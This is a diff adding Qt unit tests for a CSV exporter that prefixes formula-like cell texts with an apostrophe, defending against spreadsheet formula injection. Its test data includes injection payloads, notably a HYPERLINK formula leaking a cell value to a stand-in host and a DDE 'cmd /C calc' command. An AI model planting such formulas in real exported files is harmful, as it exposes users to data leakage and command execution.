@@ -81,6 +81,44 @@ private slots:
         QCOMPARE(CsvWriter::compose({}), QByteArray());
     }
 
+    // Texts that a spreadsheet would run as formulas are written as text.
+    void formulaTextsBecomeTextCells_data()
+    {
+        QTest::addColumn<QString>("text");
+        QTest::addColumn<QString>("cell");
+        QTest::newRow("link formula") << "=HYPERLINK(\"http://a.example/?\"&A3,\"Open\")"
+                                      << "'=HYPERLINK(\"http://a.example/?\"&A3,\"Open\")";
+        QTest::newRow("at sign") << "@SUM(A1:A9)" << "'@SUM(A1:A9)";
+        QTest::newRow("plus") << "+1+cmd|' /C calc'!A0" << "'+1+cmd|' /C calc'!A0";
+        QTest::newRow("minus") << "-2+3" << "'-2+3";
+        QTest::newRow("tab") << "\t=1" << "'\t=1";
+        QTest::newRow("carriage return") << "\r=1" << "'\r=1";
+        QTest::newRow("sign inside") << "a=b, c-d" << "a=b, c-d";
+        QTest::newRow("apostrophe first") << "'quoted" << "'quoted";
+        QTest::newRow("empty") << "" << "";
+    }
+
+    void formulaTextsBecomeTextCells()
+    {
+        QFETCH(QString, text);
+        QFETCH(QString, cell);
+        QCOMPARE(CsvWriter::textCell(text), cell);
+    }
+
+    // Names and notes of the list and its tasks, from outside as much as
+    // from the user; the export's own numbers stay as they are.
+    void exportedTextsCannotRunAsFormulas()
+    {
+        ListControllerTest t;
+        t.tasks.addProject("P9", "=1+1");
+        t.tasks.addTask("A1", "P9", {{"name", "=HYPERLINK(\"http://a.example\")"}, {"duration", "-5"},
+                                     {"comment", "@SUM(A1)"}});
+        t.choose("P9");
+        QCOMPARE(exportedCSV(t), kHeader + listRow("'=1+1")
+                                     + "\"1.1\",\"ACTION\",\"'=HYPERLINK(\"\"http://a.example\"\")\",\"\",\"'=1+1\","
+                                       "\"\",\"\",\"\",\"\",\"-5\",\"0\",\"'@SUM(A1)\"\r\n");
+    }
+
     void emptyListGivesHeaderAndListRow()
     {
         ListControllerTest t;
